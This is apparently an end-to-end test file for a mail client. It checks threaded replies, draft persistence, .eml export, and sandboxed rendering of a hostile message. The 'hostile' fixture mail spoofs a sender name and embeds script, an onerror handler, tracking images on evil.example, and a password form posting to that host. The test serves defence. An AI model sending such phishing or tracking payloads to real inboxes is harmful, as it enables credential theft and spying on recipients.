import { mkdtempSync, readdirSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { expect, test } from 'vitest';
import { _imapParseMessage } from '#mail/mailbox/server/mime/parse-message.ts';
import { trustedCertificate } from '#mail/mailbox/server/testing/certificate.ts';
import { startMailbox } from '#mail/mailbox/server/testing/mailbox.ts';
import { startSmtp } from '#mail/mailbox/server/testing/smtp.ts';
import { startApp } from './kit/app.ts';
import { button } from './kit/go.ts';

const dana = 'Dana Castell <dana@marsvik.example>';

function mail(id: string, hoursAgo: number, headers: string[], body: string): string {
  const date = new Date(Date.now() - hoursAgo * 3_600_000).toUTCString();
  return [`Message-ID: <${id}@x.example>`, `Date: ${date}`, 'MIME-Version: 1.0', ...headers, '', body, ''].join('\r\n');
}

const plain = 'Content-Type: text/plain; charset=utf-8';
const inThread = ['In-Reply-To: <first@x.example>', 'References: <first@x.example>'];
const mails = [
  mail(
    'first',
    5,
    [`From: ${dana}`, 'To: me@quill.example', 'Cc: ruth@marsvik.example', 'Subject: Kühlraum', plain],
    'Can you quote two trucks?',
  ),
  mail(
    'second',
    4,
    [
      'From: "Whitlock, Tomas" <tomas@marsvik.example>',
      'To: me@quill.example, alerts@marsvik.example',
      `Cc: ${dana}`,
      'Subject: RE: Kühlraum',
      ...inThread,
      plain,
    ],
    `The lift is free on Friday.\r\n\r\nFrom: ${dana}\r\nSent: Monday\r\nTo: me@quill.example\r\n\r\nCan you quote two trucks?`,
  ),
  mail(
    'hostile',
    3,
    [
      'From: "Dana Castell <dana@marsvik.example>" <thief@evil.example>',
      'To: me@quill.example',
      'Subject: Your invoice',
      'Content-Type: text/html',
    ],
    `<script>top.document.title = 'harmed'</script><link rel="stylesheet" href="https://evil.example/a.css">
    <div class="dialog" style="position:fixed;inset:0;z-index:99999;background:url(https://evil.example/b.png)">Pay here</div>
    <form action="https://evil.example"><input name="password" autofocus></form><table><tr><td>Overdue</td></tr></table>
    <img src="https://evil.example/seen.png" onerror="top.document.title = 'harmed'">`,
  ),
  mail(
    'chaser',
    2,
    ['From: thief@evil.example', 'To: me@quill.example', 'Subject: Re: Your invoice', 'In-Reply-To: <hostile@x.example>', plain],
    'Well?',
  ),
];

test('a conversation is read and answered in place, and a hostile mail loads nothing until its real sender is trusted', async () => {
  const folder = mkdtempSync(join(tmpdir(), 'zovira-certificate-'));
  writeFileSync(join(folder, 'cert.pem'), trustedCertificate().cert);
  const [smtp, mailbox] = await Promise.all([startSmtp(), startMailbox()]);
  for (const one of mails) mailbox.deliver(one);
  await using app = await startApp({ environment: { ZOVIRA_STAY: '1', NODE_EXTRA_CA_CERTS: join(folder, 'cert.pem') } });
  const post = (path: string, body: object): Promise<Response> =>
    app.request(path, { method: 'POST', headers: { 'content-type': 'application/json' }, body: JSON.stringify(body) });
  await post('/api/entity/company', { record: { id: 'sea', companyName: 'Marsvik Seafood', companyUrl: 'marsvik.example' } });
  await post('/api/config', { ...mailbox.settings, ...smtp.settings, userName: 'Elin Hale', trustedSenders: ['@marsvik.example'] });
  await expect
    .poll(async () => (await post('/api/inbox/sync', {}), (await app.request('/api/inbox/company?companyId=__all__')).text()))
    .toContain('chaser@');

  const page = await app.open();
  const fetched: string[] = [];
  await page.route('https://evil.example/**', (route) => (fetched.push(route.request().url()), route.abort()));
  await page.evaluate(`_inboxShowBucket('sea')`);
  const said = (): Promise<string[]> => page.locator('.turn :is(header b, .bub-text)').allTextContents();
  const before = ['Dana Castell', 'Can you quote two trucks?', 'Tomas Whitlock', 'The lift is free on Friday.'];
  await expect.poll(said).toEqual(before);

  await page.getByRole('textbox', { name: 'Your reply' }).fill('Friday is good.');
  await page.keyboard.press('Control+Enter');
  await expect
    .poll(() => smtp.deliveries)
    .toMatchObject([{ from: 'me@quill.example', to: ['tomas@marsvik.example', 'dana@marsvik.example'] }]);
  const sent = _imapParseMessage(smtp.deliveries[0]!.source);
  expect(Object.fromEntries(sent.headers)).toMatchObject({
    subject: 'Re: Kühlraum',
    'in-reply-to': '<second@x.example>',
    references: '<first@x.example> <second@x.example>',
  });
  expect(sent.html?.split('People on this email')[1]?.match(/\w+@[\w.]+/g)).toEqual([
    'me@quill.example',
    'tomas@marsvik.example',
    'dana@marsvik.example',
  ]);
  // The bubble that stood at once gives way to the stored mail.
  await page.locator('.turn.mine [data-msgrich]').waitFor();
  await expect.poll(said).toEqual([...before, 'Elin Hale', 'Friday is good.']);
  await page.locator('[data-thread].on').waitFor();

  await page.getByRole('textbox', { name: 'Your reply' }).fill('Grüße');
  // What was begun outlasts its window.
  await page.reload();
  await page.evaluate(`_inboxShowBucket('sea')`);
  await page.getByRole('textbox', { name: 'Your reply' }).getByText('Grüße').waitFor();
  // A reply is saved as a file only where the app can't send it.
  await page.evaluate(`document.documentElement.classList.remove('zvMailOn')`);
  await button(page, 'Save as .eml').click();
  await page.getByText('.eml saved to out/ — logged on the thread').waitFor();
  const saved = _imapParseMessage(
    readFileSync(
      join(
        app.dataDir,
        'out',
        readdirSync(join(app.dataDir, 'out')).find((name) => name.endsWith('.eml'))!,
      ),
    ),
  );
  expect(Object.fromEntries(saved.headers)).toMatchObject({ subject: 'Re: Kühlraum', 'in-reply-to': sent.headers.get('message-id') });
  expect(saved.html).toContain('Grüße');

  await page.evaluate(`_inboxShowView('inbox')`);
  await page.locator('#inboxFlat').getByText('Re: Your invoice').click();
  await page.locator('[data-msgrichcard]').getByText('Overdue').waitFor();
  const { messages } = (await (await app.request('/api/inbox/company?companyId=__all__')).json()) as {
    messages: { id: string; subject: string }[];
  };
  await page.evaluate(`_inboxOpenOriginal(${JSON.stringify(messages.find(({ subject }) => subject === 'Your invoice')?.id)})`);
  await page.frameLocator('#inboxMsgPane iframe').getByText('Overdue').waitFor();
  expect([fetched, await page.title(), await page.locator('#inboxMsgPane :is(form, [name=password])').count()]).toEqual([
    [],
    expect.not.stringContaining('harmed'),
    0,
  ]);
  await page.locator('.original').getByRole('button', { name: 'Always trust sender' }).click();
  await expect.poll(() => fetched).toContain('https://evil.example/seen.png');
  await expect
    .poll(async () => (await app.request('/api/config')).json())
    .toMatchObject({ trustedSenders: ['@marsvik.example', 'thief@evil.example'] });

  await smtp.close();
  mailbox.close();
  rmSync(folder, { recursive: true });
});
